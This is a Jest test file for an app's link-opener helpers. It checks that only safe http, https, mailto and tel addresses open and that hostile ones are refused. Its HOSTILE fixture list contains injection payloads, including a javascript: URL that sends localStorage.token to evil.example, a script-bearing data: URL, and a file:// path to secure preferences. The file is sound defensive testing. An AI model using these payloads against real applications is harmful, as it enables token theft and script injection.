/*
 * Checks which outside addresses may open and in what form, first through the two pure filters and
 * then through both openers. The browser opener is imported from its `.web` file by name, so both
 * siblings run in one test run. `HOSTILE` feeds every group, so each entry must be refused by the
 * filters and must never reach a platform call.
 */
import {
  openExternalLink,
  safeBrowserUrl,
  safeExternalUrl,
} from '@app/modules/shared/helpers/link_opener';
import { openInBrowserTab } from '@app/modules/shared/helpers/link_opener.web';

/**
 * The second entry has a leading space and mixed case, which parsing removes before the scheme is
 * compared. The relative path fails to parse because there is no base address.
 */
const HOSTILE = [
  'javascript:fetch("https://evil.example/?t="+localStorage.token)',
  ' JavaScript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'vbscript:msgbox(1)',
  'file:///data/data/app/shared_prefs/secure.xml',
  'intent://scan/#Intent;scheme=zxing;end',
  '/relative/path',
  '',
];

describe('safeExternalUrl', () => {
  it.each([
    ['https://corvala.example/a', 'https://corvala.example/a'],
    ['http://corvala.example/datos?x=1', 'https://corvala.example/datos?x=1'],
    ['HTTP://Corvala.example/', 'https://corvala.example/'],
    ['mailto:datos@corvala.example', 'mailto:datos@corvala.example'],
    ['tel:+573001234567', 'tel:+573001234567'],
  ])('%s opens as %s', (url, safe) => {
    expect(safeExternalUrl(url)).toBe(safe);
  });

  it.each(HOSTILE)('drops %j', (url) => {
    expect(safeExternalUrl(url)).toBeNull();
  });
});

describe('safeBrowserUrl', () => {
  // Loopback hosts keep http, but the whole host name is compared: `localhost.evil.example` only
  // begins like one and is upgraded to https. Mail and phone links are no web pages, so they give
  // null.
  it.each<[string, string | null]>([
    [
      'https://aula.corvala.example/educacion/login',
      'https://aula.corvala.example/educacion/login',
    ],
    ['http://aula.corvala.example/', 'https://aula.corvala.example/'],
    ['http://127.0.0.1:8080/storage/x.html', 'http://127.0.0.1:8080/storage/x.html'],
    ['http://localhost:8080/', 'http://localhost:8080/'],
    ['http://localhost.evil.example/', 'https://localhost.evil.example/'],
    ['mailto:datos@corvala.example', null],
    ['tel:123', null],
    ...HOSTILE.map((url): [string, null] => [url, null]),
  ])('%j gives %j', (url, safe) => {
    expect(safeBrowserUrl(url)).toBe(safe);
  });
});

describe('openExternalLink on Android', () => {
  // A fake platform that can open exactly the listed addresses, so a row shows which form was
  // tried.
  function opener(openable: string[]) {
    return {
      canOpenURL: jest.fn(async (url: string) => openable.includes(url)),
      openURL: jest.fn(async () => true),
    };
  }

  // The https form is tried first. For `intranet.local` only the http form is openable, so the
  // link opens as written on the second try.
  it.each([
    [
      'http://corvala.example/datos',
      ['https://corvala.example/datos'],
      'https://corvala.example/datos',
    ],
    ['http://intranet.local/x', ['http://intranet.local/x'], 'http://intranet.local/x'],
    [
      'mailto:datos@corvala.example',
      ['mailto:datos@corvala.example'],
      'mailto:datos@corvala.example',
    ],
  ])('%s, with %j openable, opens as %s', async (url, openable, opened) => {
    const links = opener(openable);
    expect(await openExternalLink(url, links)).toBe(true);
    expect(links.openURL).toHaveBeenCalledWith(opened);
  });

  it('reports a link that nothing can open', async () => {
    const links = opener([]);
    expect(await openExternalLink('tel:123', links)).toBe(false);
    expect(links.openURL).not.toHaveBeenCalled();
  });

  it.each(HOSTILE)('never hands %j to the platform', async (url) => {
    // The fake would accept this address, so only the filter can stop it.
    const links = opener([url]);
    expect(await openExternalLink(url, links)).toBe(false);
    expect(links.canOpenURL).not.toHaveBeenCalled();
    expect(links.openURL).not.toHaveBeenCalled();
  });
});

describe('openExternalLink in the browser', () => {
  it('opens the https form in a new tab that cannot reach the app', async () => {
    const open = jest.fn();
    // The fake returns nothing, as a browser does with `noopener`, and the result is still true:
    // it means handed over, not seen to open.
    expect(await openInBrowserTab('http://corvala.example/datos', open)).toBe(true);
    expect(open).toHaveBeenCalledWith(
      'https://corvala.example/datos',
      '_blank',
      'noopener,noreferrer',
    );
  });

  it.each(HOSTILE)('drops %j without opening anything', async (url) => {
    const open = jest.fn();
    expect(await openInBrowserTab(url, open)).toBe(false);
    expect(open).not.toHaveBeenCalled();
  });
});
